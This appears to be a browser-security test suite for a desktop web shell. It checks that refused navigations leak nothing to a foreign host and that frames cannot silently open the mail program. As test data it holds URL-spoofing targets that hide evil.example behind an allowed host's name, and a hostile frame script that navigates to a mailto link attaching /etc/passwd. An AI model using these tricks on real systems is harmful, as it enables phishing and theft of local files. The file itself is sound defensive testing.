"""What a refused navigation must not do: send anything to the refused host,
or hand a frame's URL to the desktop that the window itself did not ask for.
Every server of the sandbox counts each request and body per host."""

import json
import time
import urllib.parse
from collections import Counter

import harness
from harness import check, page, wait_for

FOREIGN = "evil.example"
# Form fields carry this, so a body that reached any server shows.
SECRET = "tavro-form-secret"

# URLs whose user information names an allowed host while the real host, after
# the last "@", is the foreign one: with and without a password, with a port,
# over each scheme. Each server answers wherever such a request could land.
TARGETS = [
    "https://app.tavro.example:x@evil.example/p",
    "https://app.tavro.example@evil.example/p",
    "http://localhost:1@evil.example/p",
    "https://app.tavro.example:443@evil.example:8443/p",
    "http://127.0.0.1:8080@evil.example:8080/p",
]
WAYS = ["assign", "link", "form-get", "form-post", "window-open", "meta-refresh", "redirect"]

# The test page takes one case at a time, navigates the way the case says and
# says so if it is still there a moment later. A window.open waits for a real
# click: the engine opens windows only for a user's gesture.
NAVIGATOR = f"""
await report('ready', {{href: location.href}});
for (;;) {{
  const next = await (await fetch('/next-case', {{cache: 'no-store'}})).json();
  if (next.stop) break;
  if (next.url === undefined) continue;
  const target = next.url;
  const via = (path) => '/' + path + '?to=' + encodeURIComponent(target);
  if (next.how === 'assign') {{
    location.href = target;
  }} else if (next.how === 'link') {{
    const link = document.createElement('a');
    link.href = target;
    document.body.appendChild(link);
    link.click();
  }} else if (next.how === 'form-get' || next.how === 'form-post') {{
    const form = document.createElement('form');
    form.action = target;
    form.method = next.how === 'form-get' ? 'get' : 'post';
    const field = document.createElement('input');
    field.name = 'secret';
    field.value = '{SECRET}';
    form.appendChild(field);
    document.body.appendChild(form);
    form.submit();
  }} else if (next.how === 'window-open') {{
    const button = document.createElement('button');
    button.style.cssText = 'position: fixed; inset: 0; width: 100%; height: 100%;';
    button.addEventListener('click', () => window.open(target), {{once: true}});
    document.body.appendChild(button);
    await report('armed', {{id: next.id}});
    await new Promise((r) => setTimeout(r, 1000));
    button.remove();
  }} else if (next.how === 'meta-refresh') {{
    location.href = via('meta');
  }} else {{
    location.href = via('redirect');
  }}
  await new Promise((r) => setTimeout(r, 1000));
  await report('stayed', {{id: next.id, href: location.href}});
}}
"""

# A page that refreshes to its target at once, and reports where it still is
# before it returns to the test page.
META = """<!doctype html><meta charset="utf-8">
<meta http-equiv="refresh" content="0; url={url}"><title>Tavro test page</title>
<script>
setTimeout(() => fetch('/report', {{method: 'POST',
    body: JSON.stringify({{kind: 'stayed', id: {id}, href: location.href}})}})
  .finally(() => location.replace('/login')), 1000);
</script>"""


def target_of(request):
    return urllib.parse.parse_qs(urllib.parse.urlsplit(request.path).query)["to"][0]


def redirect(request):
    return 302, {"Location": target_of(request)}, b""


class Navigator:
    def __init__(self, sandbox):
        self.sandbox = sandbox
        self.service = sandbox.service
        self.pending = []
        self.case_id = 0

        def next_case(request):
            # One case per ask; an empty answer makes the page ask again.
            item = self.pending.pop(0) if self.pending else {}
            if not item:
                time.sleep(0.2)
            return 200, {"Content-Type": "application/json", "Cache-Control": "no-store"}, \
                json.dumps(item).encode()

        def meta(request):
            body = META.format(url=target_of(request), id=self.case_id)
            return 200, {"Content-Type": "text/html; charset=utf-8", "Cache-Control": "no-store"}, \
                body.encode()

        self.service.route("/next-case", next_case)
        self.service.route("/meta", meta)
        self.service.route("/redirect", redirect)
        self.service.page("/login", page(NAVIGATOR))

    def go(self, url, how, click):
        """Navigates; returns where the page that reported is."""
        self.case_id += 1
        self.pending.append({"id": self.case_id, "url": url, "how": how})
        if how == "window-open":
            self.service.report(timeout=10, kind="armed")
            click()
        while True:
            item = self.service.report(timeout=15)
            if item.get("kind") in ("page-error", "script-error"):
                raise harness.TestFailure(f"the test page failed: {item}")
            if item.get("kind") == "stayed" and item.get("id") == self.case_id:
                if how == "meta-refresh":
                    self.service.report(timeout=10, kind="ready")
                return item["href"]

    def finish(self):
        self.pending.append({"stop": True})
        time.sleep(0.5)


def expected_opening(url, how):
    # A form sent with GET replaces the query with its fields; a POST cannot
    # take its body along to the browser. The engine drops the user
    # information of a redirect's target before it asks about the hop.
    if how == "form-get":
        return url + f"?secret={SECRET}"
    if how == "redirect":
        scheme, rest = url.split("://", 1)
        return f"{scheme}://{rest.split('@', 1)[1]}"
    return url


def user_information(sandbox, servers, cases):
    shell = sandbox.start_shell()
    navigator = Navigator(sandbox)
    sandbox.service.report(timeout=20, kind="ready")
    wait_for(shell.is_visible, 10, what="the window")
    info = shell.window_info()
    centre = (int(info["Absolute upper-left X"]) + int(info["Width"]) // 2,
              int(info["Absolute upper-left Y"]) + int(info["Height"]) // 2)

    def click():
        sandbox.display.x("xdotool", "mousemove", str(centre[0]), str(centre[1]), "click", "1")

    def foreign_traffic():
        return [(server_name, request) for server_name, server in servers
                for request in server.received.to_host(FOREIGN)]

    def bodies_with_secret():
        return [(server_name, host, path) for server_name, server in servers
                for host, _, path, body in server.received.all()
                if SECRET.encode() in body or SECRET in path]

    for url in TARGETS:
        for how in WAYS:
            with cases.case(f"{how} to {url}"):
                before = sandbox.opened_urls()
                traffic_before = Counter(foreign_traffic())
                secrets_before = Counter(bodies_with_secret())
                href = navigator.go(url, how, click)
                stays_on = harness.ORIGIN + ("/meta?" if how == "meta-refresh" else "/login")
                check(href.startswith(stays_on), f"the window went to {href}")
                wait_for(lambda: sandbox.opened_urls()[len(before):], 5,
                         what="the default handler")
                time.sleep(0.3)
                opened = sandbox.opened_urls()[len(before):]
                check(opened == [expected_opening(url, how)], f"the default handler got {opened}")
                # Anything sent would have arrived before the handler was
                # called: the engine refuses only once the answer is in.
                sent = Counter(foreign_traffic()) - traffic_before
                check(not sent, f"requests reached {FOREIGN}: {list(sent)}")
                leaked = Counter(bodies_with_secret()) - secrets_before
                check(not leaked, f"the form reached {list(leaked)}")
    navigator.finish()
    shell.stop()


# A cross-origin frame that tries to start the mail program by itself, and
# one with a mail link for the user to click.
FRAMES = """
const frame = (src, css) => {
  const f = document.createElement('iframe');
  f.src = src;
  f.style.cssText = css;
  document.body.appendChild(f);
};
frame('https://evil.example/mail-by-script', 'width: 10px; height: 10px;');
frame('https://evil.example/mail-link',
      'position: fixed; left: 0; top: 0; width: 100%; height: 100%; border: 0;');
"""
MAIL_BY_SCRIPT = """<!doctype html><script>
fetch('https://app.tavro.example/report', {method: 'POST', body: JSON.stringify({kind: 'scripted'})})
  .then(() => { location = 'mailto:victim@example.com?attach=/etc/passwd'; })
  .then(() => new Promise((r) => setTimeout(r, 1000)))
  .then(() => fetch('https://app.tavro.example/report',
                    {method: 'POST', body: JSON.stringify({kind: 'script-done'})}));
</script>"""
MAIL_LINK = """<!doctype html><style>a { display: block; position: fixed; inset: 0; }</style>
<a href="mailto:help@app.tavro.example">write to us</a>
<script>fetch('https://app.tavro.example/report', {method: 'POST',
  body: JSON.stringify({kind: 'link-shown'})});</script>"""


def frames_and_mail(sandbox, cases):
    service = sandbox.service
    service.page("/login", page(FRAMES))
    service.page(f"{FOREIGN}/mail-by-script", MAIL_BY_SCRIPT)
    service.page(f"{FOREIGN}/mail-link", MAIL_LINK)
    before = sandbox.opened_urls()
    shell = sandbox.start_shell()
    kinds = set()
    while not {"script-done", "link-shown"} <= kinds:
        kinds.add(service.report(timeout=20).get("kind"))
    with cases.case("a frame's script alone does not start the mail program"):
        time.sleep(0.5)
        check(sandbox.opened_urls()[len(before):] == [],
              f"the default handler got {sandbox.opened_urls()[len(before):]}")
    with cases.case("a mail link the user clicks in a frame opens the mail program"):
        wait_for(shell.is_visible, 10, what="the window")
        info = shell.window_info()
        x = int(info["Absolute upper-left X"]) + int(info["Width"]) // 2
        y = int(info["Absolute upper-left Y"]) + int(info["Height"]) // 2
        sandbox.display.x("xdotool", "mousemove", str(x), str(y), "click", "1")
        wait_for(lambda: sandbox.opened_urls()[len(before):], 5, what="the default handler")
        time.sleep(0.3)
        opened = sandbox.opened_urls()[len(before):]
        check(opened == ["mailto:help@app.tavro.example"], f"the default handler got {opened}")
    shell.stop()


# The top frame starts a load that turns into a download, and while it waits
# for the answer, a frame follows a redirect to a refused host. The frame's
# hop is not the window's: nothing goes to the browser. Over HTTPS the engine
# says which frame a hop is for; over plain HTTP it does not, and the top
# frame's failure must still not be pinned on the frame's hop.
SUBFRAME_REDIRECT = """<!doctype html><meta charset="utf-8"><title>Tavro test page</title>
<body><script>
const report = (kind, data) => fetch('https://app.tavro.example/report',
  {method: 'POST', body: JSON.stringify(Object.assign({kind}, data))});
const pause = (ms) => new Promise((r) => setTimeout(r, ms));
(async () => {
  const f = document.createElement('iframe');
  f.src = '{frame}';
  document.body.appendChild(f);
  await new Promise((r) => f.addEventListener('load', r, {once: true}));
  location.href = '/slow-download';
  await pause(200);
  f.src = '/redirect?to=' + encodeURIComponent('{moved}');
  await pause(3000);
  await report('still-here', {href: location.href});
})();
</script>"""


def slow_download(request):
    time.sleep(1.5)
    return 200, {"Content-Type": "application/octet-stream",
                 "Content-Disposition": "attachment; filename=report.bin"}, b"0123456789"


def subframe_redirects(sandbox, servers, cases):
    service = sandbox.service
    local = dict(servers)["http:8080"]
    for server in (service, local):
        server.route("/slow-download", slow_download)
        server.route("/redirect", redirect)
    rows = [("https", harness.START_URL, "https://evil.example/frame"),
            ("plain HTTP", "http://localhost:8080/frames", "http://evil.example/frame")]
    for scheme, top, frame in rows:
        with cases.case(f"a frame's redirect over {scheme} is not blamed on the window"):
            moved = frame + "-moved"
            html = SUBFRAME_REDIRECT.replace("{frame}", frame).replace("{moved}", moved)
            service.page("/login", html if top == harness.START_URL else
                         f"<script>location.replace('{top}')</script>")
            local.page("localhost", "/frames", html)
            path = urllib.parse.urlsplit(moved).path

            def landed():
                return sum(p == path for _, server in servers
                           for _, p, _ in server.received.to_host(FOREIGN))

            before, landed_before = sandbox.opened_urls(), landed()
            shell = sandbox.start_shell()
            item = service.report(timeout=25, kind="still-here")
            check(item["href"] == top, item)
            check(landed() > landed_before, "the frame did not follow its redirect")
            opened = sandbox.opened_urls()[len(before):]
            check(opened == [], f"the default handler got {opened}")
            shell.stop()


def main(sandbox):
    plain = [(f"http:{port}", harness.PlainSite(port, fallback="<p>plain</p>"))
             for port in (80, 8080)]
    second = harness.Service(sandbox.service._crt, sandbox.service._key)
    second.page("/p", "<p>second</p>")
    sandbox.service.start()
    second.start(8443)
    servers = [("https:443", sandbox.service), ("https:8443", second)] + plain
    cases = harness.Cases()
    try:
        user_information(sandbox, servers, cases)
        frames_and_mail(sandbox, cases)
        subframe_redirects(sandbox, servers, cases)
    finally:
        second.stop()
        for _, server in plain:
            server.stop()
    cases.finish()


if __name__ == "__main__":
    harness.run(main)
